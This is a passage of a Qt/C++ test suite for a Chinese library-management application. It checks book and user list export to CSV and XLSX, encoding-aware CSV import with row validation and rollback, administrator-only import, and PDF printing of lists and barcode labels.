    QVERIFY(qsim_BiaoGe->columnCount() == 4);  // ID, 用户, 密码 (masked), 用户类型
    const QString lu = jia.lu() + QStringLiteral("/用户.CSV");
    daAn = QStringList{lu};
    beiFengAnNiu(*w, DAO_CHU)->click();
    const QByteArray nei = duWenJian(lu);
    // The masked password column is left out of both the header and the row. The upper-case .CSV
    // suffix still selects CSV.
    QCOMPARE(nei, QByteArrayLiteral("\xEF\xBB\xBF\"ID\",\"用户\",\"用户类型\"\r\n\"1\",\"admin\",\"admin\"\r\n"));
}

void tst_lists::exportReplacesOrFails_data()
{
    // The missing-folder rows have no parent directory, so writing the target must fail.
    QTest::addColumn<QString>("name");  // below the temporary home
    QTest::addColumn<bool>("ok");
    QTest::newRow("csv over an old file") << "old.csv" << true;
    QTest::newRow("xlsx over an old file") << "old.xlsx" << true;
    QTest::newRow("csv into a missing folder") << "missing/x.csv" << false;
    QTest::newRow("xlsx into a missing folder") << "missing/x.xlsx" << false;
}

void tst_lists::exportReplacesOrFails()
{
    QFETCH(QString, name);
    QFETCH(bool, ok);
    JiaYuan jia;
    TiShi tishi;
    JiaDuiHua jd;
    auto w = dengLuHou();
    QVERIFY(tianShu({1, "书", "", "", "", "", "", "", "未借", "", ""}));
    lieChuShu(*w);
    const QString lu = jia.lu() + QLatin1Char('/') + name;
    // Only the rows that should succeed get an old file to replace.
    if (ok)
        QVERIFY(xieWenJian(lu, "old contents"));
    daAn = QStringList{lu};
    tishi.qingKong();
    beiFengAnNiu(*w, DAO_CHU)->click();
    // Exactly one prompt either way: the success line or the failure.
    QCOMPARE(tishi.jiLu.size(), 1);
    if (ok) {
        QCOMPARE(tishi.zuiHouWenBen(), QStringLiteral("导出成功：【") + lu + QStringLiteral("】"));
        const QByteArray nei = duWenJian(lu);
        // The file starting with a byte-order mark (CSV) or PK (the zip header of xlsx) shows that
        // the old contents were replaced.
        QVERIFY(nei.startsWith(name.endsWith(QStringLiteral(".csv")) ? QByteArray("\xEF\xBB\xBF") : QByteArray("PK")));
    } else {
        QCOMPARE(tishi.zuiHou().biaoTi, QStringLiteral("失败"));
        QVERIFY2(tishi.zuiHouWenBen().startsWith(QStringLiteral("导出表格失败：")), qPrintable(tishi.zuiHouWenBen()));
        QVERIFY(!QFileInfo::exists(lu));
    }
    // No temporary file is left beside the target.
    QCOMPARE(QDir(jia.lu()).entryList({QStringLiteral(".*")}, QDir::Files | QDir::Hidden), QStringList());
}

void tst_lists::importEncodings_data()
{
    // The text codec used to encode the file.
    QTest::addColumn<QByteArray>("codec");
    // Whether a UTF-8 byte-order mark is written before it.
    QTest::addColumn<bool>("bom");
    // The encoding name the preview's summary must report.
    QTest::addColumn<QString>("shown");
    QTest::newRow("UTF-8 with BOM") << QByteArray("UTF-8") << true << "UTF-8";
    QTest::newRow("UTF-8 without BOM") << QByteArray("UTF-8") << false << "UTF-8";
    QTest::newRow("GB18030 (Chinese spreadsheet default)") << QByteArray("GB18030") << false << "GB18030";
}

void tst_lists::importEncodings()
{
    QFETCH(QByteArray, codec);
    QFETCH(bool, bom);
    QFETCH(QString, shown);
    JiaYuan jia;
    TiShi tishi;
    JiaDuiHua jd;
    auto w = dengLuHou();
    // Columns in another order, an ignored ID column, a quoted field with a comma.
    const QString wen = QStringLiteral("出版社,书名,ID,作者,价格\r\n"
                                       "人民文学出版社,红楼梦,99,曹雪芹,59.70\r\n"
                                       "\"中华书局,北京\",史记,,司马迁,\r\n"
                                       "译林出版社,鲁滨逊漂流记（插图本）,,笛福,25\r\n");
    QByteArray nei = QTextCodec::codecForName(codec)->fromUnicode(wen);
    // Prepended as raw bytes after encoding, so the mark is not itself encoded.
    if (bom)
        nei.prepend("\xEF\xBB\xBF");
    const QString lu = jia.lu() + QStringLiteral("/books.csv");
    QVERIFY(xieWenJian(lu, nei));
    QString zongJie;
    {
        QAbstractButton* b = beiFengAnNiu(*w, DAO_RU);
        QVERIFY(b);
        daAn = QStringList{lu};
        // The summary is read before the import button closes the preview.
        DaFu<DaoRuYuLan> fu([&](DaoRuYuLan* d) {
            zongJie = d->qlb_DaoRu_ZongJie->text();
            d->qpb_DaoRu_DaoRu->click();
        });
        b->click();
        // Fails when no preview appeared, for example when the file was refused outright.
        QVERIFY(fu.daFuLe);
    }
    QVERIFY2(zongJie.contains(QStringLiteral("（") + shown + QStringLiteral("编码）")), qPrintable(zongJie));
    const QList<QVariantList> s = suoYouShu();
    QCOMPARE(s.size(), 3);
    // The file's ID 99 is ignored, and ids start at 1 in an empty catalogue. The price stays
    // "59.70" as text, and a missing status becomes 未借.
    QCOMPARE(s[0], (QVariantList{1, "红楼梦", "曹雪芹", "", "", "59.70", "人民文学出版社", "", "未借", "", ""}));
    QCOMPARE(s[1], (QVariantList{2, "史记", "司马迁", "", "", "", "中华书局,北京", "", "未借", "", ""}));
    QCOMPARE(s[2][1].toString(), QStringLiteral("鲁滨逊漂流记（插图本）"));
}

void tst_lists::previewShowsEveryProblem()
{
    JiaYuan jia;
    TiShi tishi;
    JiaDuiHua jd;
    auto w = dengLuHou();
    QVERIFY(tianShu({5, "已有的书", "", "", "", "", "", "", "未借", "", ""}));
    const QString chang100 = QString(100, QChar(0x4E66));  // 书
    const QByteArray wen = QStringLiteral("ID,作者,书名,备注,状态\n"
                                          "9,张三,好书,,\n"       // 2 fine
                                          ",李四,,,\n"            // 3 empty title
                                          "1,王五,已有的书,,\n"   // 4 already stored
                                          ",赵六,好书,,\n"        // 5 twice in the file
                                          ",,%1长,,\n"            // 6 title over 100
                                          ",,备注长书,%2%2长,\n"  // 7 remark over 200
                                          ",,刚好,%2%2,已借\n"    // 8 fine: 100 and 200 exactly
                                          ",,多列书,,,多余\n"     // 9 one field too many
                                          ",,状态错,,丢了\n"      // 10 status
                                          ",,引号\"错,,\n"        // 11 broken line
                                          ",,读不到,,\n")         // 12 after the broken line
                               .arg(chang100, chang100)
                               .toUtf8();
    const QString lu = jia.lu() + QStringLiteral("/problems.csv");
    QVERIFY(xieWenJian(lu, wen));

    struct Qi {
        const char* hangHao;
        const char* wenTi;
    };
    const Qi qi[] = {{"2", "可导入"},          {"3", "书名为空"},           {"4", "书名已在书籍表中"},
                     {"5", "书名与第2行重复"}, {"6", "书名超过100个字"},    {"7", "备注超过200个字"},
                     {"8", "可导入"},          {"9", "列数为6，表头为5列"}, {"10", "状态只能为<未借>或<已借>"},
                     {"11", "第11行格式错误"}};
    const auto jianCha = [&](const QList<YuLanHang>& jian) {
        QCOMPARE(jian.size(), int(sizeof(qi) / sizeof(qi[0])));
        for (int i = 0; i < jian.size(); ++i) {
            QCOMPARE(jian[i].hangHao, QString::fromLatin1(qi[i].hangHao));
            QVERIFY2(jian[i].wenTi.startsWith(QString::fromUtf8(qi[i].wenTi)), qPrintable(jian[i].wenTi));
        }
    };

    // Cancelled: nothing is written.
    const QList<YuLanHang> quXiao = daoRu(*w, lu, QStringLiteral("取消"));
    jianCha(quXiao);
    // Still only the one book stored before.
    QCOMPARE(zhi(QStringLiteral("SELECT COUNT(*) FROM shuJi")).toInt(), 1);

    tishi.qingKong();
    jianCha(daoRu(*w, lu));
    QCOMPARE(tishi.zuiHouWenBen(), QStringLiteral("导入完成：增加2本书籍，跳过8行。"));
    const QList<QVariantList> s = suoYouShu();
    QCOMPARE(s.size(), 3);
    // Ids follow the highest stored id; the file's ID column counts for nothing.
    QCOMPARE(s[1], (QVariantList{6, "好书", "张三", "", "", "", "", "", "未借", "", ""}));
    // Id 7 follows 6. 已借 is kept, and the 200-character remark is stored whole.
    QCOMPARE(s[2][0].toInt(), 7);
    QCOMPARE(s[2][1].toString(), QStringLiteral("刚好"));
    QCOMPARE(s[2][8].toString(), QStringLiteral("已借"));
    QCOMPARE(s[2][10].toString().size(), 200);
}

void tst_lists::failedImportWritesNothing()
{
    JiaYuan jia;
    TiShi tishi;
    JiaDuiHua jd;
    auto w = dengLuHou();
    // This row must be all that remains after the failed import.
    QVERIFY(tianShu({1, "原有", "", "", "", "", "", "", "未借", "", ""}));
    // The database refuses the third row, after two rows have been written.
    if (fuWuQi()) {
        QVERIFY(zhiXing(QStringLiteral("CREATE FUNCTION juJue() RETURNS trigger LANGUAGE plpgsql AS $$BEGIN"
                                       " IF NEW.shuMing = '坏书' THEN RAISE EXCEPTION 'refused by test'; END IF;"
                                       " RETURN NEW; END$$")));
        QVERIFY(zhiXing(
            QStringLiteral("CREATE TRIGGER juJue BEFORE INSERT ON shuJi FOR EACH ROW EXECUTE FUNCTION juJue()")));
    } else {
        QVERIFY(zhiXing(QStringLiteral("CREATE TRIGGER juJue BEFORE INSERT ON shuJi WHEN NEW.shuMing = '坏书'"
                                       " BEGIN SELECT RAISE(ABORT, 'refused by test'); END")));
    }
    const QString lu = jia.lu() + QStringLiteral("/fail.csv");
    // 甲 and 乙 are written before 坏书 is refused; 丁 is never reached.
    QVERIFY(xieWenJian(lu, QStringLiteral("书名\n甲\n乙\n坏书\n丁\n").toUtf8()));
    tishi.qingKong();
    const QList<YuLanHang> jian = daoRu(*w, lu);
    // The preview still lists all four rows, because the trigger acts only when rows are written.
    QCOMPARE(jian.size(), 4);
    QCOMPARE(tishi.zuiHou().biaoTi, QStringLiteral("失败"));
    QVERIFY2(tishi.zuiHouWenBen().startsWith(QStringLiteral("导入失败，没有写入任何书籍。")),
             qPrintable(tishi.zuiHouWenBen()));
    QVERIFY(tishi.zuiHouWenBen().contains(QStringLiteral("refused by test")));
    // Only the old row remains: the two rows written before the refusal were undone as well.
    QCOMPARE(hang(QStringLiteral("SELECT shuMing FROM shuJi")), QList<QVariantList>{{QStringLiteral("原有")}});
    // The window's server session keeps no statement of the failed transaction behind.
    if (fuWuQi()) {
        // Starts non-empty, so a query that could not run makes the comparison fail instead of
        // passing.
        QStringList liuXia{QStringLiteral("not read")};
        store::yongLianJie([&](QSqlDatabase& db) {
            QSqlQuery q(db);
            if (!q.exec(QStringLiteral("SELECT statement FROM pg_prepared_statements")))
                return;
            liuXia.clear();
            while (q.next())
                liuXia << q.value(0).toString();
        });
        QCOMPARE(liuXia, QStringList());
    }
}

void tst_lists::importLineEndsAndEncodings_data()
{
    QTest::addColumn<QByteArray>("yuan");
    QTest::addColumn<QStringList>("hang");  // "line:title" of every row, problem rows as "line:problem"
    QTest::addColumn<QString>("cuoWu");     // the refusal of the whole file

    QTextCodec* gb = QTextCodec::codecForName("GB18030");
    const QString biao = QStringLiteral("书名,作者");
    const QString shu = QStringLiteral("红楼梦,曹雪芹");
    // The three rows every line-ending variant must yield.
    const QStringList sanHang{"2:甲", "3:乙", "4:丙"};
    QTest::newRow("LF") << QStringLiteral("书名\n甲\n乙\n丙\n").toUtf8() << sanHang << "";
    QTest::newRow("CR LF") << QStringLiteral("书名\r\n甲\r\n乙\r\n丙\r\n").toUtf8() << sanHang << "";
    // Only carriage returns end the lines.
    QTest::newRow("CR only") << QStringLiteral("书名\r甲\r乙\r丙\r").toUtf8() << sanHang << "";
    // Without a final line end, the last row must still be read.
    QTest::newRow("CR only, GB18030") << gb->fromUnicode(QStringLiteral("书名\r甲\r乙\r丙")) << sanHang << "";
    QTest::newRow("CR only, a title over two lines")
        << QStringLiteral("书名,备注\r\"上\r下\",x\r丁,\r").toUtf8() << QStringList{"2:上\r下", "4:丁"} << "";
    QTest::newRow("CR only, a broken quote")
        << QStringLiteral("书名\r甲\r引号\"错\r乙\r").toUtf8() << QStringList{"2:甲", "3:第3行格式错误"} << "";
    // The file must be read as GB18030 as a whole, so both titles come back right.
    QTest::newRow("GB18030 with a line that is also valid UTF-8")
        << gb->fromUnicode(QStringLiteral("书名\n山\n红楼梦\n")) << QStringList{"2:山", "3:红楼梦"} << "";

    // %1 is the first line read as UTF-8 and %2 the first line read as GB18030.
    const QString hunYong =
        QStringLiteral("文件里混用了两种编码（第%1行是UTF-8，第%2行是GB18030等其他编码），无法正确读取。"
                       "请把整个文件另存为同一种编码（例如UTF-8）后再导入。");
    QTest::newRow("UTF-8 header, GB18030 rows")
        << (biao + QStringLiteral("\n")).toUtf8() + gb->fromUnicode(shu + QStringLiteral("\n")) << QStringList()
        << hunYong.arg(1).arg(2);
    QTest::newRow("byte-order mark, GB18030 rows")
        << QByteArray("\xEF\xBB\xBF") + gb->fromUnicode(biao + QStringLiteral("\r\n") + shu) << QStringList()
        << hunYong.arg(1).arg(1);
    QTest::newRow("GB18030 header, a UTF-8 row after a GB18030 one")
        << gb->fromUnicode(biao + QStringLiteral("\r") + shu + QStringLiteral("\r"))
               + QStringLiteral("鲁滨逊漂流记（插图本）,笛福\r").toUtf8()
        << QStringList() << hunYong.arg(3).arg(1);
}

void tst_lists::importLineEndsAndEncodings()
{
    QFETCH(QByteArray, yuan);
    QFETCH(QStringList, hang);
    QFETCH(QString, cuoWu);
    // Parses the bytes directly, with no window or dialog involved.
    const liebiaowenjian::DaoRuJieXi jx = liebiaowenjian::jieXi(yuan, {});
    QCOMPARE(jx.cuoWu, cuoWu);
    QStringList you;
    // A row whose problem starts with 第 is a format error, cut before the first （ so only its head
    // is compared: "第3行格式错误（…）" becomes "第3行格式错误". Every other row reports its title.
    for (const liebiaowenjian::DaoRuHang& h : jx.hang)
        you << QString::number(h.hangHao) + QLatin1Char(':')
                   + (h.wenTi.startsWith(QStringLiteral("第")) ? h.wenTi.left(h.wenTi.indexOf(QStringLiteral("（")))
                                                               : h.shu.shuMing);
    QCOMPARE(you, hang);
}

using ShuJiZhi = std::function<QString(const shuji::ShuJi&)>;
// Registered so a std::function can be a column of the test data.
Q_DECLARE_METATYPE(ShuJiZhi)

void tst_lists::importReadsEachFieldByItsLabel_data()
{
    QTest::addColumn<QString>("biaoQian");
    QTest::addColumn<int>("zuiChang");
    QTest::addColumn<ShuJiZhi>("qu");
    // Each row gives the header label, the longest accepted length and the field of ShuJi it
    // fills.
    QTest::newRow("title") << "书名" << 100 << ShuJiZhi([](const shuji::ShuJi& s) { return s.shuMing; });
    QTest::newRow("author") << "作者" << 100 << ShuJiZhi([](const shuji::ShuJi& s) { return s.zuoZhe; });
    QTest::newRow("ISBN") << "ISBN" << 100 << ShuJiZhi([](const shuji::ShuJi& s) { return s.ISBN; });
    QTest::newRow("pages") << "页数" << 100 << ShuJiZhi([](const shuji::ShuJi& s) { return s.yeShu; });
    QTest::newRow("price") << "价格" << 100 << ShuJiZhi([](const shuji::ShuJi& s) { return s.jiaGe; });
    QTest::newRow("publisher") << "出版社" << 100 << ShuJiZhi([](const shuji::ShuJi& s) { return s.chuBanShe; });
    QTest::newRow("published") << "出版日期" << 100 << ShuJiZhi([](const shuji::ShuJi& s) { return s.chuBanRiQi; });
    QTest::newRow("status") << "状态" << 100 << ShuJiZhi([](const shuji::ShuJi& s) { return s.zhuangTai; });
    QTest::newRow("borrower") << "借阅人" << 100 << ShuJiZhi([](const shuji::ShuJi& s) { return s.jieYueReng; });
    QTest::newRow("remark") << "备注" << 200 << ShuJiZhi([](const shuji::ShuJi& s) { return s.beiZhu; });
}

void tst_lists::importReadsEachFieldByItsLabel()
{
    QFETCH(QString, biaoQian);
    QFETCH(int, zuiChang);
    QFETCH(ShuJiZhi, qu);
    // The field's column alone besides the title, after one the import ignores.
    const bool shuMing = biaoQian == QStringLiteral("书名");
    // The status accepts only 未借 or 已借, so it gets 已借 where the other fields get 某值.
    const bool zhuangTai = biaoQian == QStringLiteral("状态");
    const QString zhi = zhuangTai ? QStringLiteral("已借") : QStringLiteral("某值");
    // For 书名 the header is "ID,书名"; otherwise it is "ID,<label>,书名", so every row keeps a title.
    const QString tou = QStringLiteral("ID,") + biaoQian + (shuMing ? QString() : QStringLiteral(",书名"));
    auto hangWen = [&](const QString& z, const QString& t) {
        // For 作者 the first row reads "9,某值,甲"; for 书名 it is just "9,某值".
        return QStringLiteral("9,") + z + (shuMing ? QString() : QLatin1Char(',') + t);
    };
    // chang is one character over the limit and man exactly at it.
    const QString chang(zuiChang + 1, QLatin1Char('x'));
    const QString man(zuiChang, QLatin1Char('y'));
    const QString wen = tou + QLatin1Char('\n') + hangWen(zhi, QStringLiteral("甲")) + QLatin1Char('\n')
                        + hangWen(chang, QStringLiteral("乙")) + QLatin1Char('\n') + hangWen(man, QStringLiteral("丙"))
                        + QLatin1Char('\n');
    const liebiaowenjian::DaoRuJieXi jx = liebiaowenjian::jieXi(wen.toUtf8(), {});
    QCOMPARE(jx.cuoWu, QString());
    QCOMPARE(jx.hang.size(), 3);
    QCOMPARE(qu(jx.hang[0].shu), zhi);
    QCOMPARE(jx.hang[0].wenTi, QString());
    const QString guoChang = QStringLiteral("%1超过%2个字").arg(biaoQian).arg(zuiChang);
    // A row can have several problems joined by ；. The overlong status row also fails the status
    // rule, so only membership is checked.
    QVERIFY2(jx.hang[1].wenTi.split(QStringLiteral("；")).contains(guoChang), qPrintable(jx.hang[1].wenTi));
    // Exactly at the limit raises no length problem.
    QVERIFY2(!jx.hang[2].wenTi.contains(QStringLiteral("超过")), qPrintable(jx.hang[2].wenTi));
}

void tst_lists::importedListingEditsTheStoredBooks()
{
    JiaYuan jia;
    TiShi tishi;
    JiaDuiHua jd;
    // A shown window, since the test clicks at positions inside the table view.
    auto w = xianShiChuangKou();
    dengLu(*w, QStringLiteral("admin"), QStringLiteral("tulip"));
    const QString lu = jia.lu() + QStringLiteral("/books.csv");
    QVERIFY(xieWenJian(lu, QStringLiteral("书名,作者\n甲,张\n乙,李\n").toUtf8()));
    QCOMPARE(daoRu(*w, lu).size(), 2);
    // After the import the central table lists the stored books while the backup function is chosen.
    QCOMPARE(dangQianGongNeng, 4);
    QCOMPARE(qsim_BiaoGe->rowCount(), 2);
    tishi.qingKong();

    // Row 1 is 乙, and column 2 holds its author.
    const QModelIndex i = qsim_BiaoGe->index(1, 2);
    QCOMPARE(i.data().toString(), QStringLiteral("李"));
    // Retried until the view has laid the cell out, since a hidden or unlaid cell has no valid
    // rectangle.
    QTRY_VERIFY(qtv_BiaoGe->visualRect(i).isValid());
    const QPoint p = qtv_BiaoGe->visualRect(i).center();
    QTest::mouseClick(qtv_BiaoGe->viewport(), Qt::LeftButton, {}, p);
    // The single click selects the cell and the double click opens the editor checked next.
    QTest::mouseDClick(qtv_BiaoGe->viewport(), Qt::LeftButton, {}, p);
    QTRY_VERIFY(qobject_cast<QLineEdit*>(qtv_BiaoGe->indexWidget(i)));
    auto* bianJi = qobject_cast<QLineEdit*>(qtv_BiaoGe->indexWidget(i));
    bianJi->setText(QStringLiteral("李四"));
    // The answer is queued before Return, so the confirmation the save asks for is accepted.
    tishi.daFu(QStringLiteral("确定"));
    QTest::keyClick(bianJi, Qt::Key_Return);
    // Retried because the save and its prompt can finish after further events.
    QTRY_COMPARE(tishi.zuiHouWenBen(), QStringLiteral("已保存。"));
    QCOMPARE(zhi(QStringLiteral("SELECT zuoZhe FROM shuJi WHERE shuMing = ?"), {QStringLiteral("乙")}).toString(),
             QStringLiteral("李四"));
    QCOMPARE(qsim_BiaoGe->index(1, 2).data().toString(), QStringLiteral("李四"));
}

void tst_lists::importOnlyForAdministrators()
{
    JiaYuan jia;
    TiShi tishi;
    {
        // The admin window is destroyed at the end of this block, before bob logs in.
        auto w = dengLuHou();
        QVERIFY(zhiXing(
            QStringLiteral("INSERT INTO users (\"user\", password, leiXing) VALUES ('bob', 'oldb', 'normal')")));
        QVERIFY(beiFengAnNiu(*w, DAO_RU));
    }
    auto w = dengLuHou(QStringLiteral("bob"), QStringLiteral("oldb"));
    QVERIFY(beiFengAnNiu(*w, DAO_CHU));
    // The normal user lacks the import button but keeps export, print and labels.
    QVERIFY(!anNiu(w->qgb_GongNengMianBan, DAO_RU));
    QVERIFY(anNiu(w->qgb_GongNengMianBan, DA_YIN));
    QVERIFY(anNiu(w->qgb_GongNengMianBan, BIAO_QIAN));
    // The big export button is still there, unchanged.
    auto* p = qobject_cast<BeiFengGongNengLan*>(w->qgb_GongNengMianBan);
    QVERIFY(p);
    QCOMPARE(p->qpb_BeiFeng_DaoChuShuJuKu->text(), QStringLiteral("导出数据库\n（多备份哈！）"));
    // The database export stays at the top-left cell of the panel's grid.
    QCOMPARE(p->qgl_BeiFeng->itemAtPosition(0, 0)->widget(), p->qpb_BeiFeng_DaoChuShuJuKu);
}

void tst_lists::printedListPages_data()
{
    QTest::addColumn<bool>("books");
    QTest::addColumn<bool>("landscape");
    QTest::newRow("1000 books: eleven columns, landscape") << true << true;
    QTest::newRow("users: three columns, portrait") << false << false;
}

void tst_lists::printedListPages()
{
    QFETCH(bool, books);
    QFETCH(bool, landscape);
    JiaYuan jia;
    TiShi tishi;
    JiaDuiHua jd;
    auto w = dengLuHou();
    QStringList biaoTou;
    // The user list holds only the one account the tests log in with.
    int hangShu = 1;
    if (books) {
        hangShu = 1000;
        QVERIFY(tianHenDuoShu(hangShu));
        lieChuShu(*w);
        biaoTou =
            QStringList{"ID", "书名", "作者", "ISBN", "页数", "价格", "出版社", "出版日期", "状态", "借阅人", "备注"};
    } else {
        w->qpb_YongHu->click();
        anNiu(w.get(), QStringLiteral("列出所有用户"))->click();
        biaoTou = QStringList{"ID", "用户", "用户类型"};
    }
    QCOMPARE(qsim_BiaoGe->rowCount(), hangShu);
    // Set before the click; jiaYuLan prints straight to it without showing a preview.
    pdfLu = jia.lu() + QStringLiteral("/list.pdf");
    beiFengAnNiu(*w, DA_YIN)->click();

    const int ye = pdfYeShu(pdfLu);
    QVERIFY2(ye >= 1, qPrintable(pdfLu));
    // A thousand rows cannot fit on ten pages.
    if (books)
        QVERIFY(ye > 10);
    const QString info = yunXing(QStringLiteral("pdfinfo"), {pdfLu});
    const QRegularExpressionMatch m =
        QRegularExpression(QStringLiteral("Page size:\\s+([\\d.]+) x ([\\d.]+)")).match(info);
    QVERIFY(m.hasMatch());
    // Width greater than height means landscape.
    QCOMPARE(m.captured(1).toDouble() > m.captured(2).toDouble(), landscape);

    // Every page: title, date, the whole header row, its number; every row exactly once.
    QStringList kanJian;
    for (int i = 1; i <= ye; ++i) {
        const QString t = pdfYe(pdfLu, i);
        QVERIFY2(t.contains(books ? QStringLiteral("墨舟 书籍列表") : QStringLiteral("墨舟 用户列表")),
                 qPrintable(t.left(200)));
        QVERIFY(t.contains(QStringLiteral("打印日期：") + QDate::currentDate().toString(QStringLiteral("yyyy-MM-dd"))));
        for (const QString& tou : biaoTou)
            QVERIFY2(t.contains(tou), qPrintable(QStringLiteral("page %1 lacks %2").arg(i).arg(tou)));
        QVERIFY(t.contains(QStringLiteral("第 %1 页，共 %2 页").arg(i).arg(ye)));
        // Collected in page order, so the check below finds every title exactly once and in id
        // order.
        const QRegularExpression shu(QStringLiteral("测试书籍\\d{4}"));
        for (auto it = shu.globalMatch(t); it.hasNext();)
            kanJian << it.next().captured(0);
    }
    if (books) {
        QCOMPARE(kanJian.size(), hangShu);
        // For i = 0 the expected title is 测试书籍0001.
        for (int i = 0; i < hangShu; ++i)
            QCOMPARE(kanJian[i], QStringLiteral("测试书籍%1").arg(i + 1, 4, 10, QLatin1Char('0')));
    }
}

void tst_lists::loanListsCarryTheirTitle_data()
{
    QTest::addColumn<QString>("button");  // on the loan records panel
    QTest::addColumn<QString>("title");
    QTest::addColumn<int>("rows");
    QTest::newRow("current loans") << "当前借出"
                                   << "当前借出" << 2;
    QTest::newRow("overdue") << "逾期清单"
                             << "逾期清单" << 1;
    QTest::newRow("history") << "借阅历史"
                             << "借阅历史" << 3;
}

// A loan list listed under the loan records, then taken to the backup panel (which empties the
// table and works on what was listed): its content line, the export's offered name and the
// printed title all name the list, not "表格".
void tst_lists::loanListsCarryTheirTitle()
{
    QFETCH(QString, button);
    QFETCH(QString, title);
    QFETCH(int, rows);
    JiaYuan jia;
    TiShi tishi;
    JiaDuiHua jd;
    auto w = dengLuHou();
    // jiu is 40 days ago, yingHuan is 10 days ago and jin is today.
    const QString jin = QDate::currentDate().toString(Qt::ISODate);
    const QString jiu = QDate::currentDate().addDays(-40).toString(Qt::ISODate);
    const QString yingHuan = QDate::currentDate().addDays(-10).toString(Qt::ISODate);
    const QString jiLu = QStringLiteral("INSERT INTO jieYueJiLu (shuId, shuMing, ISBN, jieYueRen, jieChuRiQi,"
                                        " yingHuanRiQi, guiHuan, guiHuanRiQi) VALUES (?, ?, ?, ?, ?, ?, ?, ?)");
    QVERIFY(tianShu({1, "逾期的书", "", "", "", "", "", "", "已借", "张三", ""}));
    QVERIFY(tianShu({2, "新借的书", "", "", "", "", "", "", "已借", "李四", ""}));
    // Borrowed 40 days ago, due 10 days ago, not returned: overdue and current.
    QVERIFY(zhiXing(jiLu, {1, "逾期的书", "", "张三", jiu, yingHuan, 0, QVariant()}));
    // Borrowed today and not returned: current only.
    QVERIFY(zhiXing(jiLu, {2, "新借的书", "", "李四", jin, jin, 0, QVariant()}));
    // Returned, so it shows only in the history: current 2, overdue 1, history 3, as the data rows
    // expect.
    QVERIFY(zhiXing(jiLu, {2, "新借的书", "", "王五", jiu, yingHuan, 1, jiu}));
    w->qpb_JieYueJiLu->click();
    QAbstractButton* lieChu = anNiu(w->qgb_GongNengMianBan, button);
    QVERIFY(lieChu);
    lieChu->click();
    QCOMPARE(qsim_BiaoGe->rowCount(), rows);

    // Only switches to the backup panel; which button it finds does not matter here.
    beiFengAnNiu(*w, DAO_CHU);
    QCOMPARE(qsim_BiaoGe->columnCount(), 0);
    auto* ban = qobject_cast<BeiFengGongNengLan*>(w->qgb_GongNengMianBan);
    QVERIFY(ban);
    QCOMPARE(ban->qlb_BeiFeng_NeiRong->text(), QStringLiteral("表格内容：%1，共%2行").arg(title).arg(rows));

    const QString lu = jia.lu() + QStringLiteral("/list.csv");
    daAn = QStringList{lu};
    tishi.qingKong();
    anNiu(ban, DAO_CHU)->click();
    QCOMPARE(tishi.zuiHouWenBen(), QStringLiteral("导出成功：【") + lu + QStringLiteral("】"));
    // The offered name ends in _<title>.xlsx even though a CSV path was chosen.
    QVERIFY2(moRenLu.endsWith(QLatin1Char('_') + title + QStringLiteral(".xlsx")), qPrintable(moRenLu));
    // One CRLF per row plus one for the header.
    QCOMPARE(duWenJian(lu).count("\r\n"), rows + 1);

    pdfLu = jia.lu() + QStringLiteral("/list.pdf");
    anNiu(ban, DA_YIN)->click();
    // At most three rows fit on a single page.
    QVERIFY2(pdfYeShu(pdfLu) == 1, qPrintable(pdfLu));
    const QString ye = pdfYe(pdfLu, 1);
    QVERIFY2(ye.contains(QStringLiteral("墨舟 ") + title), qPrintable(ye.left(200)));
    QVERIFY(!ye.contains(QStringLiteral("墨舟 表格")));
}

void tst_lists::labelBarcodesScanToIds()
{
    JiaYuan jia;
    TiShi tishi;
    JiaDuiHua jd;
    auto w = dengLuHou();
    // Id 12345 checks a barcode longer than the others.
    const QList<int> id = {3, 4, 10, 11, 12345};
    for (int i : id)
        QVERIFY(tianShu({i, QStringLiteral("一本很长很长很长很长很长很长很长很长很长很长的书名第%1号").arg(i), "", "",
                         "", "", "", "", "未借", "", ""}));
    lieChuShu(*w);
    pdfLu = jia.lu() + QStringLiteral("/labels.pdf");
    // Start at position 22 of a half-used sheet: three labels fit, two go to a new sheet.
    DaFu<QInputDialog> fu([](QInputDialog* d) {
        d->setIntValue(22);
        d->accept();
    });
    beiFengAnNiu(*w, BIAO_QIAN)->click();
    QVERIFY(fu.daFuLe);
    QCOMPARE(pdfYeShu(pdfLu), 2);
    // Sorted as strings, so "10" comes before "3". The three positions from 22 on the first sheet
    // hold ids 3, 4 and 10; ids 11 and 12345 go to the second.
    const QStringList yeMa[2] = {{"10", "3", "4"}, {"11", "12345"}};
    for (int ye = 1; ye <= 2; ++ye) {
        const QString tu = jia.lu() + QStringLiteral("/ye");
        // Renders the one page at 200 dpi in grey. With -singlefile the image is written to ye.pgm
        // without a page number.
        yunXing(QStringLiteral("pdftoppm"), {QStringLiteral("-r"), QStringLiteral("200"), QStringLiteral("-gray"),
                                             QStringLiteral("-f"), QString::number(ye), QStringLiteral("-l"),
                                             QString::number(ye), QStringLiteral("-singlefile"), pdfLu, tu});
        // zbarimg --raw prints each decoded value on a line of its own.
        QStringList ma = yunXing(QStringLiteral("zbarimg"),
                                 {QStringLiteral("-q"), QStringLiteral("--raw"), tu + QStringLiteral(".pgm")})
                             .split(QLatin1Char('\n'), Qt::SkipEmptyParts);
        ma.sort();
        QCOMPARE(ma, yeMa[ye - 1]);
        // The title is shortened to fit the label.
        const QString t = pdfYe(pdfLu, ye);
        QVERIFY(t.contains(QStringLiteral("一本很长很长")));
        // The tail of the long title is missing, so it was shortened.
        QVERIFY(!t.contains(QStringLiteral("的书名第")));
    }
}

// The spine layout is offered on the button's context menu; the click keeps the plain sheet.
void tst_lists::spineLabelsCarryCallNumbers()
{
    JiaYuan jia;
    TiShi tishi;
    JiaDuiHua jd;
    auto w = dengLuHou();
    QVERIFY(tianShu({7, QStringLiteral("边城"), "", "", "", "", "", "", "未借", "", ""}));
    QVERIFY(tianShu({8, QStringLiteral("呐喊"), "", "", "", "", "", "", "未借", "", ""}));
    // Only book 7 has a call number; book 8 gets a label without one.
    QVERIFY(zhiXing(QStringLiteral("INSERT INTO shuJiKuoZhan (shuJiId, suoShuHao) VALUES (?, ?)"),
                    {7, QStringLiteral("I247.5/12")}));
    lieChuShu(*w);
    DaFu<QInputDialog> fu([](QInputDialog* d) { d->accept(); });
    // Reads the barcodes from the first page only, which is all these one-page files hold.
    const auto duYe = [&] {
        const QString tu = jia.lu() + QStringLiteral("/ye");
        yunXing(QStringLiteral("pdftoppm"), {QStringLiteral("-r"), QStringLiteral("200"), QStringLiteral("-gray"),
                                             QStringLiteral("-singlefile"), pdfLu, tu});
        QStringList ma = yunXing(QStringLiteral("zbarimg"),
                                 {QStringLiteral("-q"), QStringLiteral("--raw"), tu + QStringLiteral(".pgm")})
